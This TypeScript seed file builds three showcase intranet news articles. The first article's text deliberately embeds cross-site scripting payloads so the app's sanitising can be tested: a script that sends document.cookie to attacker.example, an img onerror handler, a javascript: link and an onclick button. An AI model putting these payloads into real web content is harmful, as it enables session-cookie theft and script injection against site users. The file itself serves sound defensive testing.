/*
 * Returns three fixed articles that buildNews places ahead of the generated ones. The helper fills
 * in the fields they have in common, so each entry states only what sets it apart. Bodies and
 * videos sit in blocks, and the article's own content and video ids stay empty, even for the one
 * typed 'video_youtube'. Two entries share the same PDF, whose size is read when the rows are
 * inserted, so that file has to be present below the static directory by then.
 */
import { minutesBeforeAnchor } from '../clock';
import { GROUP_FEED_IDS } from '../feeds';
import { CSR_REPORT, illustration, STREAMLIKE_IDS, VIMEO_IDS, YOUTUBE_IDS } from './media';
import type { NewsSeed } from './news-seed';

/**
 * The omitted fields are not part of the parameter type, so an entry that spells one out in its
 * literal fails to compile. To let an article set its own status or text direction, take that
 * field out of the list.
 */
function article(seed: Omit<NewsSeed, 'status' | 'rtl' | 'content' | 'youtubeId' | 'youtubePreview' | 'vimeoId'>): NewsSeed {
  // The return type keeps '1' and '0' as the exact values NewsSeed asks for. The spread stands
  // last, so a field later allowed in the parameter would override its default.
  return { status: '1', rtl: '0', content: '', youtubeId: null, youtubePreview: null, vimeoId: null, ...seed };
}

/**
 * Written by hand: an article whose text carries active content (the app must neutralise it),
 * one that uses every kind of block, and one with an attachment.
 */
export function showcaseNews(): NewsSeed[] {
  // Ids must run from 1 without gaps, because buildNews starts the generated ones at the array
  // length plus one: a fourth article needs id 4, and the generated ids then begin at 5. Creation
  // times of 75, 130 and 160 minutes before the anchor keep the entries newest first and ahead of
  // the generated articles, which begin at 180. The second article holds one block of each of the
  // six kinds. The markup in the first article's text is stored exactly as written, since
  // insertNews binds it as a value.
  return [
    article({
      id: 1,
      feedId: 101,
      type: 'text',
      title: 'Consignes de sécurité informatique',
      highlight: '1',
      diaporama: false,
      featuredImage: illustration(7),
      publishedAt: minutesBeforeAnchor(30),
      createdAt: minutesBeforeAnchor(75),
      keywords: ['Cybersécurité', 'Numérique'],
      blocks: [
        // The head block shows only its media, so the text with active content comes second.
        { type: 'image', content: '', images: [{ file: illustration(7), caption: 'Cybersécurité' }] },
        {
          type: 'text',
          content: [
            '<p><strong>Quelques réflexes simples protègent nos postes de travail et nos usines.</strong></p>',
            '<p>Ne communiquez jamais votre mot de passe, même à une personne qui se présente comme le support informatique.</p>',
            "<script>document.body.innerHTML = 'Poste compromis'; fetch('https://attacker.example/collect?c=' + document.cookie);</script>",
            '<p><img src="https://attacker.example/missing.png" onerror="alert(\'onerror exécuté\')" alt="Schéma du réseau"></p>',
            '<p>Signalez tout message suspect. <a href="javascript:alert(\'lien javascript exécuté\')">Testez votre vigilance ici</a>.</p>',
            '<p><button onclick="alert(\'onclick exécuté\')">Vérifier mon poste</button></p>',
            '<p>Pour aller plus loin : <a href="https://www.cybermalveillance.gouv.fr/">les ressources officielles</a>.</p>',
          ].join(''),
        },
      ],
    }),
    article({
      id: 2,
      feedId: GROUP_FEED_IDS.masterFr,
      type: 'video_youtube',
      title: 'Journée mondiale de la sécurité : retour en images et en vidéos',
      highlight: '1',
      diaporama: true,
      featuredImage: illustration(12),
      publishedAt: minutesBeforeAnchor(90),
      createdAt: minutesBeforeAnchor(130),
      keywords: ['Sécurité', 'Groupe', 'Vidéo'],
      blocks: [
        { type: 'video-youtube', content: '', youtubeId: YOUTUBE_IDS[0], preview: illustration(12) },
        {
          type: 'text',
          content:
            '<p><strong>Neuf pays, trente sites, une heure d’arrêt pour parler sécurité.</strong></p><p>Revivez la journée en images et en vidéos, puis téléchargez le bilan complet en bas de page.</p>',
        },
        {
          type: 'image',
          content: '<p>Les ateliers pratiques sur les sites de Lyon, Sheffield, Oran, Galați et Celje.</p>',
          images: [12, 18, 24, 30, 36].map((number) => ({ file: illustration(number), caption: 'Journée sécurité' })),
        },
        {
          type: 'video',
          content: '<p>Le message de la direction générale.</p>',
          vimeoId: VIMEO_IDS[0],
        },
        {
          type: 'video-streamlike',
          content: '<p>Le reportage tourné à l’usine de Lyon-Vénissieux.</p>',
          streamlikeId: STREAMLIKE_IDS[0],
        },
        {
          type: 'pdf',
          content: '<p>Le bilan de la journée et le rapport RSE.</p>',
          pdfName: CSR_REPORT.name,
          pdfFile: CSR_REPORT.file,
        },
      ],
    }),
    article({
      id: 3,
      feedId: GROUP_FEED_IDS.masterEn,
      type: 'text',
      title: 'Sustainability report 2026: download the full document',
      highlight: '0',
      diaporama: false,
      featuredImage: illustration(41),
      publishedAt: minutesBeforeAnchor(150),
      createdAt: minutesBeforeAnchor(160),
      keywords: ['Sustainability', 'Group'],
      blocks: [
        {
          type: 'text',
          content:
            '<p><strong>Our climate, safety and people commitments in one document.</strong></p><p>The report covers all thirty sites and sets out the roadmap to 2030.</p>',
        },
        { type: 'pdf', content: '', pdfName: CSR_REPORT.name, pdfFile: CSR_REPORT.file },
      ],
    }),
  ];
}
